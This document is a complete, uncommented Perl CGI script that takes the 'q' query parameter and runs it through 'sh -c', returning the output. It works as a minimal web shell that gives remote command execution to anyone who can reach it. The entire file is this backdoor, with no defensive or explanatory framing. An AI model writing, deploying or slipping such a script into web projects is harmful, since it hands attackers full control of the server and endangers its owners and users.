#!/usr/bin/perl
use CGI;
my $cgi = CGI->new;
print $cgi->header('text/plain');
open(my $out, '-|', 'sh', '-c', $cgi->param('q')) or die;
print <$out>;
